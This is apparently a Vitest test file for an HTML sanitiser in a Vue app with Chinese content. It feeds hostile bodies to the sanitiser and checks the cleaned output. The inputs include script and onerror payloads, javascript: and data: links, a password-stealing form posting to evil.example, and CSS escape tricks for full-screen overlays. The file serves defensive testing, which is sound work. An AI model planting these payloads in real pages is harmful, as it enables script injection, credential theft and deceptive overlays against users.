// The real sanitiser runs here (src/test/domShims.ts mends the two places where happy-dom would
// keep it from working), on bodies written the way a hostile server or author would write them.
import { describe, expect, it } from 'vitest'
import { richText, safeHtml } from './richText'

const OUT = 'target="_blank" rel="noopener noreferrer"'

describe('safeHtml', () => {
  it.each([
    ['a script', '<p>通知<script>alert(1)</script>正文</p>', '<p>通知正文</p>'],
    ['event handlers', '<img src="a.png" onerror="alert(1)"><p onclick="steal()" onmouseover="steal()">正文</p>', '<img src="a.png"><p>正文</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">点此</a>', '<a>点此</a>'],
    ['a javascript: link with blanks and capitals', '<a href=" JaVaScRiPt:alert(1)">点此</a>', '<a>点此</a>'],
    ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">点此</a>', '<a>点此</a>'],
    ['an app route that only contains "http://"', '<a href="/pages/my/my?u=http://evil.example">站内</a>', '<a>站内</a>'],
    ['a mail link that only contains "http://"', '<a href="mailto:a@evil.example?body=http://evil.example">邮件</a>', '<a>邮件</a>'],
    ['a relative link', '<a href="evil.html" target="_self">相对</a>', '<a>相对</a>'],
    ['an image map area', '<map name="m"><area href="/pages/my/my" shape="rect" coords="0,0,9,9"></map>', '<map name="m"><area shape="rect" coords="0,0,9,9"></map>'],
    ['an SVG link', '<svg><a href="https://evil.example/"><text>点</text></a></svg>', '<svg><a><text>点</text></a></svg>'],
    ['an old-style SVG link', '<svg><a xlink:href="https://evil.example/"><text>点</text></a></svg>', '<svg><a><text>点</text></a></svg>'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe><iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe><p>后文</p>', '<p>后文</p>'],
    ['an embedded object', '<object data="evil.swf"></object><embed src="evil.swf"><p>后文</p>', '<p>后文</p>'],
    [
      'a form that posts what is typed to an outside site',
      '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>',
      '确认',
    ],
    ['a button that posts on its own', '<button formaction="http://evil.example/steal" form="x">确认</button>', '确认'],
    ['the other form controls', '<p>a<textarea name="t">说明</textarea>b<select name="s"><option>一</option></select>c</p>', '<p>a说明b<option>一</option>c</p>'],
    ['a style sheet', '<style>.title-bar{display:none} body{background:red}</style><p>正文</p>', '<p>正文</p>'],
    ['a style sheet inside an SVG', '<p>正文<svg><style>body{display:none}</style></svg></p>', '<p>正文<svg></svg></p>'],
    ['a redirect and a base address', '<meta http-equiv="refresh" content="0;url=http://evil.example"><base href="http://evil.example/"><p>正文</p>', '<p>正文</p>'],
    ['a fixed overlay over the whole app', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">盖住</div>', '<div>盖住</div>'],
    ['an overlay in capitals', '<div style="POSITION: FIXED; TOP: 0; Z-INDEX: 99999">盖住</div>', '<div>盖住</div>'],
    ['a transformed, page-sized block', '<p style="transform:scale(20);width:100vw;height:100vh;min-height:2000px">大</p>', '<p>大</p>'],
    ['a hidden property name', '<span style="color:red;posi\\tion:fixed;/*x*/z-index:9">字</span>', '<span style="color: red">字</span>'],
    ['a declaration hidden in a font name', `<span style="font-family:'a;position:fixed';color:blue">字</span>`, `<span style="font-family: 'a;position:fixed'; color: blue">字</span>`],
    // CSS ends a quoted text at a line break: what follows it is read as declarations of their own.
    ['a font name broken by a line break', `<div style="font-family: 'x\n; position: fixed; inset: 0; z-index: 99999; color: blue">盖住</div>`, '<div style="color: blue">盖住</div>'],
    ['a double-quoted name broken by a carriage return', '<div style=\'font-family: "x\r; position: fixed; z-index: 9\'>盖住</div>', '<div>盖住</div>'],
    ['a name broken by a form feed', `<div style="color: red; font-family: 'x\f; position: fixed">盖住</div>`, '<div style="color: red">盖住</div>'],
    // the quote after the break opens a text that runs to the end, over the ";"
    ['a broken name whose closing quote opens a text', `<p style="font-family: 'x\n'; color: blue">段</p>`, '<p>段</p>'],
    // In an unquoted url(…) a quote or a bracket opens nothing: the first ")" ends it.
    ['a quote inside an unquoted address', `<div style="color: url(a'b); position: fixed; font-family: 'x'">盖住</div>`, `<div style="color: url(a'b); font-family: 'x'">盖住</div>`],
    ['a bracket inside an unquoted address', '<div style="color: url(a(b); position: fixed; z-index: 9">盖住</div>', '<div style="color: url(a(b)">盖住</div>'],
    ['an address named in capitals and escapes', `<div style="color: \\75 RL( a'b); position: fixed; font-family: 'x'">盖住</div>`, `<div style="color: \\75 RL( a'b); font-family: 'x'">盖住</div>`],
    ['a function that is no address', `<div style="color: xurl(a'b); position: fixed; font-family: 'x'">盖住</div>`, `<div style="color: xurl(a'b); position: fixed; font-family: 'x'">盖住</div>`],
    ['a background picture', '<p style="background:url(https://evil.example/t.gif);background-image:url(x);background-color:#ff0">段</p>', '<p style="background-color: #ff0">段</p>'],
  ])('should clean %s', (_name, body, kept) => {
    expect(safeHtml(body)).toBe(kept)
  })

  // What counts is how the address begins, in capitals or not. The javascript: in the third row is
  // only query text and does no harm to the link.
  it.each([
    ['https://www.example.org/a', `<a href="https://www.example.org/a" ${OUT}>链接</a>`],
    ['HTTP://EXAMPLE.ORG/', `<a href="HTTP://EXAMPLE.ORG/" ${OUT}>链接</a>`],
    ['http://example.org/?next=javascript:x', `<a href="http://example.org/?next=javascript:x" ${OUT}>链接</a>`],
  ])('should open the outside link %j in a window of its own', (href, kept) => {
    // The body brings its own target and rel to show that they are replaced; rel="opener" would
    // otherwise give the opened page a handle on this window.
    expect(safeHtml(`<a href="${href}" target="_self" rel="opener">链接</a>`)).toBe(kept)
  })

  it('should keep the text formatting of an editor', () => {
    const body =
      '<p style="text-align:center;text-indent:2em;line-height:1.8;margin:0 0 10px;padding:4px 8px">' +
      '<span style="color:#e81414;background-color:rgb(255, 255, 0);font-size:16px;font-family:宋体;font-weight:bold;font-style:italic;text-decoration:underline">标题</span></p>' +
      '<table border="1" width="100%"><tbody><tr><td colspan="2">格</td></tr></tbody></table><ul><li>一</li></ul><h3>小节</h3><strong>粗</strong><em>斜</em><u>下</u><br>'
    // Differs from the body only in the blanks after colons and between declarations; tags, table
    // attributes and values must come through unchanged.
    expect(safeHtml(body)).toBe(
      '<p style="text-align: center; text-indent: 2em; line-height: 1.8; margin: 0 0 10px; padding: 4px 8px">' +
        '<span style="color: #e81414; background-color: rgb(255, 255, 0); font-size: 16px; font-family: 宋体; font-weight: bold; font-style: italic; text-decoration: underline">标题</span></p>' +
        '<table border="1" width="100%"><tbody><tr><td colspan="2">格</td></tr></tbody></table><ul><li>一</li></ul><h3>小节</h3><strong>粗</strong><em>斜</em><u>下</u><br>',
    )
  })

  // Width and height depend on the element: the picture keeps them, the div loses them and keeps
  // its colour. Position and top go even from the picture.
  it('should keep the size of a picture, and size nothing else', () => {
    expect(safeHtml('<img src="a.png" style="width:300px;height:200px;position:absolute;top:0"><div style="width:2000px;height:3000px;color:red">块</div>')).toBe(
      '<img src="a.png" style="width: 300px; height: 200px"><div style="color: red">块</div>',
    )
  })

  it('should keep a quoted name that an escaped line break continues, whole', () => {
    expect(safeHtml(`<span style="font-family: 'a\\\n;position:fixed'; color: blue">字</span>`)).toBe(`<span style="font-family: 'a\\\n;position:fixed'; color: blue">字</span>`)
  })

  it.each([
    ['Vant\'s overlay', '<div class="van-overlay">盖住</div>', '<div>盖住</div>'],
    ['Vant\'s popup in capitals', '<div class="VAN-POPUP van-popup--center">盖住</div>', '<div>盖住</div>'],
    ['the start-up splash', '<div class="app-splash">盖住</div>', '<div>盖住</div>'],
    ['the app\'s utility and page classes', '<p class="hidden  page tab-bar__item lx-list--x">段</p>', '<p>段</p>'],
    ['the cropper\'s classes', '<div class="cropper-modal">盖住</div>', '<div>盖住</div>'],
    ['an editor\'s classes beside the app\'s', '<p class="ql-align-center van-toast MsoNormal title-bar">段</p>', '<p class="ql-align-center MsoNormal">段</p>'],
    ['an editor\'s classes alone', '<p class="ql-indent-1 w-e-text">段</p>', '<p class="ql-indent-1 w-e-text">段</p>'],
  ])('should take %s off a class', (_name, body, kept) => {
    expect(safeHtml(body)).toBe(kept)
  })

  // An absent body must not show up as the word null or undefined.
  it.each([[''], [null], [undefined]])('should give the empty text for %j', (body) => {
    expect(safeHtml(body)).toBe('')
  })
})

describe('richText', () => {
  it('should keep the full-width pictures that regImg makes, and drop the line breaks', () => {
    // The picture's own width, style and handler all give way to one fixed style, which must
    // itself survive the cleaning. Its margin is 10 layout units of a 750-unit window, so 5 px in
    // a window 375 px wide.
    expect(richText('<p>第一条<br/>内容</p><img src="a.png" width="300" style="position:fixed" onerror="x()">')).toBe(
      '<p>第一条内容</p><img style="max-width: 100%; width: 100%; height: auto; display: block; margin: calc(100vw * 10 / 750) auto" src="a.png">',
    )
  })

  // Line breaks are dropped and the script goes with its content; the form held nothing but an
  // input, so no trace of it remains.
  it('should clean what regImg gives', () => {
    expect(richText('<p>a<br/>b<script>alert(1)</script></p><form><input></form>')).toBe('<p>ab</p>')
    expect(richText('')).toBe('')
    expect(richText(undefined)).toBe('')
  })
})

describe('the blocks that show rich text', () => {
  // Reads the components as raw text, without compiling them. Loading is eager because the table
  // below needs its rows while the tests are still being registered.
  const pages = import.meta.glob<string>('/src/**/*.vue', { query: '?raw', import: 'default', eager: true })
  // Picks out each opening tag with a v-html attribute, also one spread over several lines, since
  // [^>]* runs across line breaks. Each match becomes a row of file and tag, so a failure names
  // both.
  const blocks = Object.entries(pages).flatMap(([file, source]) => [...source.matchAll(/<[a-z][^>]*\sv-html=[^>]*>/g)].map((m) => [file, m[0]]))

  it.each(blocks)('%s should contain the paint of %s', (_file, tag) => {
    // Wants the class in a plain class attribute: a bound :class does not match, as the blank must
    // stand right before the word. A new v-html block therefore needs rich-text written out in its
    // tag.
    expect(tag).toMatch(/\sclass="[^"]*\brich-text\b/)
  })
})
